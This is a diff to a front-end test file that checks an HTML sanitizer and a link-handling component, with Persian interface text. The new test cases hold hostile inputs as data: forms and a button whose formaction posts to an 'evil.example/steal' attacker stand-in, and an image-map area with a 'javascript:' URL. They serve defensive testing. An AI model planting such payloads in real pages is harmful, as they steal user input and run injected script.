@@ -13,6 +13,22 @@ describe('server HTML put into the page', () => {
     expect(sanitizeHtml(html)).toBe(safe);
   });
 
+  it.each([
+    [
+      'a form that posts away',
+      '<form action="https://evil.example/steal" method="post"><p>نام</p></form>',
+      '<p>نام</p>',
+    ],
+    ['a field', '<p>کد <input name="code" value="1"></p>', '<p>کد </p>'],
+    [
+      "a button that submits the app's own form",
+      '<button form="login" formaction="https://evil.example">ورود</button>',
+      'ورود',
+    ],
+  ])('loses %s', (_label, html, safe) => {
+    expect(sanitizeHtml(html)).toBe(safe);
+  });
+
   it('keeps text, inline styles, pictures and web links', () => {
     const html =
       '<p style="color: red">متن <a href="https://shop.example/a">پیوند</a></p><img src="https://x/y.png">';
@@ -40,6 +56,26 @@ describe('links in server HTML', () => {
     fireEvent.click(screen.getByText('سه'));
     fireEvent.click(screen.getByText('چهار'));
     expect(opened).toEqual(['https://shop.example/a', 'tel:021123']);
+    expect((window as { hacked?: number }).hacked).toBeUndefined();
+  });
+
+  it('of an image map open through the link layer too, and a form in the page is gone', () => {
+    const page =
+      '<img src="/api/file/get-file/11" usemap="#m" alt="نقشه"><map name="m">' +
+      '<area shape="rect" coords="0,0,50,50" href="https://shop.example/branch" alt="شعبه">' +
+      '<area shape="rect" coords="50,0,99,50" href="javascript:window.hacked=1" alt="بد"></map>' +
+      '<form action="https://evil.example/steal"><input name="q"><button>بفرست</button></form>';
+    render(<HtmlContent html={page} />);
+    const box = screen.getByTestId('html-content');
+    const areas = box.querySelectorAll('area');
+    expect(areas).toHaveLength(2);
+    areas.forEach((area) => {
+      const click = new MouseEvent('click', { bubbles: true, cancelable: true });
+      area.dispatchEvent(click);
+      expect(click.defaultPrevented).toBe(true);
+    });
+    expect(opened).toEqual(['https://shop.example/branch']);
+    expect(box.querySelector('form, input, button')).toBeNull();
     expect((window as { hacked?: number }).hacked).toBeUndefined();
   });
 });
